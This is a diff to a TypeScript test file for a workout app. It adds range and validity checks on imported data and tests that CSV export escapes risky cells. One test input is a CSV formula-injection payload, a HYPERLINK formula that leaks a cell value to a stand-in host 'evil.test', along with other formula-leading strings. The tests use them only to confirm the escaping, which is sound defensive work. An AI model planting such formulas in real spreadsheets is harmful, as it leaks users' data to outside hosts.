@@ -114,6 +114,11 @@ describe('data file', () => {
 
   it.each([
     ['not JSON', () => '{"workouts": [', 'it is not JSON'],
+    [
+      'a number JSON does not write',
+      () => '{"format": "kinetra-data", "n": 0x10}',
+      'it is not JSON',
+    ],
     ['another file', () => ({ name: 'x' }), '"format" must be "kinetra-data"'],
     [
       'a newer version',
@@ -121,52 +126,114 @@ describe('data file', () => {
       '"version" must be 1 or 2',
     ],
     [
-      'a count with a fraction',
-      (f: ReturnType<typeof file>) => {
-        f.workouts[0].activities[1].reps = 2.5;
-        return f;
-      },
-      '"workouts[0].activities[1].reps" must be a whole number',
+      'sessions that are no list',
+      (f: ReturnType<typeof file>) => ({ ...f, sessions: {} }),
+      '"sessions" must be a list',
     ],
-    [
-      'a missing name',
-      (f: ReturnType<typeof file>) => {
-        delete f.workouts[0].workoutName;
-        return f;
-      },
-      '"workouts[0].workoutName" is missing',
-    ],
-    [
-      'an unknown activity type',
-      (f: ReturnType<typeof file>) => {
-        f.sessions[0].activities[0].activityType = 'Swim';
-        return f;
-      },
-      '"sessions[0].activities[0].activityType" must be one of "Reps", "Timer", "Stopwatch"',
-    ],
-    [
-      'a bad date, after an earlier bad field',
-      (f: ReturnType<typeof file>) => {
-        f.workouts[0].pageProgress = -1;
-        f.sessions[0].start = 'Monday';
-        return f;
-      },
-      '"workouts[0].pageProgress" must not be negative',
-    ],
-    [
-      'a session ending before it starts',
-      (f: ReturnType<typeof file>) => {
-        f.sessions[0].end = '2026-03-01T00:00:00.000Z';
-        return f;
-      },
-      '"sessions[0].end" must not end before it starts',
-    ],
-  ])('refuses %s, naming the first bad field', (_, change, message) => {
+  ])('refuses %s whole, naming the first bad field', (_, change, message) => {
     const changed = change(file());
     const parsed = parseDataFile(typeof changed === 'string' ? changed : JSON.stringify(changed));
     expect(parsed.ok).toBe(false);
     expect(!parsed.ok && parsed.message).toContain(message);
   });
+
+  type Entry = Record<string, unknown> & { activities: Record<string, unknown>[] };
+  it.each([
+    [
+      'a weight over the limit',
+      'workouts',
+      (w: Entry): unknown => (w.activities[0].weights = 10001),
+      '"workouts[1].activities[0].weights" must be at most 10000 kg',
+    ],
+    [
+      'a weight of 1e308',
+      'workouts',
+      (w: Entry): unknown => (w.activities[0].weights = 1e308),
+      '"workouts[1].activities[0].weights" must be at most 10000 kg',
+    ],
+    [
+      'reps of 1e9',
+      'workouts',
+      (w: Entry): unknown => (w.activities[1].reps = 1e9),
+      '"workouts[1].activities[1].reps" must be at most 100000',
+    ],
+    [
+      'a count with a fraction',
+      'workouts',
+      (w: Entry): unknown => (w.activities[1].reps = 2.5),
+      '"workouts[1].activities[1].reps" must be a whole number',
+    ],
+    [
+      'a missing name',
+      'workouts',
+      (w: Entry): unknown => delete w.workoutName,
+      '"workouts[1].workoutName" is missing',
+    ],
+    [
+      'a negative page',
+      'workouts',
+      (w: Entry): unknown => (w.pageProgress = -1),
+      '"workouts[1].pageProgress" must not be negative',
+    ],
+    [
+      'reps of 1e20',
+      'sessions',
+      (s: Entry): unknown => (s.activities[0].reps = 1e20),
+      '"sessions[1].activities[0].reps" must be at most 100000',
+    ],
+    [
+      'a lifted weight of 1e-320',
+      'sessions',
+      (s: Entry): unknown =>
+        (s.activities[0].setsLifted = [{ reps: 5, weight: 1e-320, status: 'done', at: s.start }]),
+      '"sessions[1].activities[0].setsLifted[0].weight" must be 0 or at least 0.001 kg',
+    ],
+    [
+      'a time of 1e20 ms',
+      'sessions',
+      (s: Entry): unknown => (s.activities[1].time = 1e20),
+      '"sessions[1].activities[1].time" must be at most 604800000 (a week)',
+    ],
+    [
+      'an unknown activity type',
+      'sessions',
+      (s: Entry): unknown => (s.activities[0].activityType = 'Swim'),
+      '"sessions[1].activities[0].activityType" must be one of "Reps", "Timer", "Stopwatch"',
+    ],
+    [
+      'a start in the year 0',
+      'sessions',
+      (s: Entry): unknown => (s.start = '0000-01-01T00:00:00.000Z'),
+      '"sessions[1].start" must be a date in the years 1 to 9999',
+    ],
+    [
+      'an end before its start',
+      'sessions',
+      (s: Entry): unknown => (s.end = '2026-03-01T00:00:00.000Z'),
+      '"sessions[1].end" must not end before it starts',
+    ],
+  ] as const)(
+    'leaves out a record with %s, naming it, and reads the rest',
+    (_, list, change, reason) => {
+      const f = file();
+      const copy = JSON.parse(JSON.stringify(f[list][0]));
+      change(copy);
+      f[list].push(copy);
+      const parsed = parseDataFile(JSON.stringify(f));
+      if (!parsed.ok) throw new Error(parsed.message);
+      expect([parsed.workouts.length, parsed.sessions.length]).toEqual([1, 1]);
+      expect(parsed.leftOut).toEqual([
+        list === 'workouts'
+          ? { kind: 'workout', workoutName: copy.workoutName ?? null, workoutID: 'w1', reason }
+          : {
+              kind: 'session',
+              workoutName: 'Legs',
+              start: reason.includes('year') ? null : new Date(copy.start),
+              reason,
+            },
+      ]);
+    },
+  );
 });
 
 describe('sessions as CSV', () => {
@@ -195,6 +262,20 @@ describe('sessions as CSV', () => {
     ]);
     expect(rows).toHaveLength(1 + 2 * 2);
     expect(rows[3][2]).toBe(`'=HYPERLINK("x"), "quoted"`);
+  });
+
+  it.each([
+    '=HYPERLINK("http://evil.test/?leak="&B2,"Open")\nmore',
+    '=1+1\nx',
+    '+1\r\n2',
+    '-2+3',
+    '@SUM(A1)\n',
+    '\t=1',
+    '\r=1',
+  ])('escapes a cell starting %j, whatever follows', (name) => {
+    const risky = new Session({ ...session, workoutName: name });
+    const [, row] = Papa.parse<string[]>(sessionsCsv([risky], 'kg')).data;
+    expect(row[2]).toBe(`'${name}`);
   });
 
   it.each([
